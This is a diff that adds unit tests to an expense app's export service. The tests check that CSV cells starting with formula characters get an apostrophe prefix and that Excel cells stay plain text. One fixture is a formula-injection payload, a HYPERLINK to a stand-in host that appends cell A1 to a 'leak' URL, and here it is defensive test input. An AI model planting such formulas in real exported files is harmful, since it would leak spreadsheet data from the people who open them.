@@ -211,3 +211,65 @@ describe('PDF', () => {
     await expect(broken.export([], ExportFormat.pdf, Currencies.inr)).rejects.toThrow(/ENOENT/);
   });
 });
+
+describe('formulas in text cells', () => {
+  const link = '=HYPERLINK("http://x.example/?leak="&A1,"click me")';
+  const formulaCategory = CategoryEntry.fromRow({
+    id: 3,
+    name: '+Cat',
+    iconKey: 'food',
+    type: 'expense',
+    isSystem: false,
+    syncId: null,
+  });
+  function formulaItem(amount: number, description: string, paymentMethod: string) {
+    const { transaction } = item(amount, description, formulaCategory);
+    return {
+      transaction: TransactionEntry.fromRow({ ...transaction, paymentMethod }),
+      category: formulaCategory,
+    };
+  }
+
+  it('CSV: puts an apostrophe before a text cell that a spreadsheet would run; amounts stay numbers', async () => {
+    const file = await service.export(
+      [
+        formulaItem(-5, link, '@pay'),
+        formulaItem(12, '-minus', '\tTab'),
+        formulaItem(1.5, '\rCR', "'=quoted"),
+        formulaItem(2, 'Tea = 20', "Tom's"),
+      ],
+      ExportFormat.csv,
+      Currencies.inr,
+    );
+    expect(
+      new TextDecoder()
+        .decode(await file.read())
+        .split('\r\n')
+        .slice(1),
+    ).toEqual([
+      `2025-03-05,Expense,'+Cat,"'=HYPERLINK(""http://x.example/?leak=""&A1,""click me"")",-5.0,'@pay`,
+      "2025-03-05,Expense,'+Cat,'-minus,12.0,'\tTab",
+      `2025-03-05,Expense,'+Cat,"'\rCR",1.5,''=quoted`,
+      "2025-03-05,Expense,'+Cat,Tea = 20,2.0,Tom's",
+    ]);
+  });
+
+  it('Excel: writes such a text as a text cell, not a formula', async () => {
+    const file = await service.export(
+      [formulaItem(5, link, '@pay')],
+      ExportFormat.excel,
+      Currencies.inr,
+    );
+    const workbook = new ExcelJS.Workbook();
+    await workbook.xlsx.load((await file.read()) as unknown as ArrayBuffer);
+    const sheet = workbook.worksheets[0]!;
+    for (const address of ['C2', 'D2', 'F2']) {
+      expect(sheet.getCell(address).type).toBe(ExcelJS.ValueType.String);
+    }
+    expect([
+      sheet.getCell('C2').value,
+      sheet.getCell('D2').value,
+      sheet.getCell('F2').value,
+    ]).toEqual(['+Cat', link, '@pay']);
+  });
+});
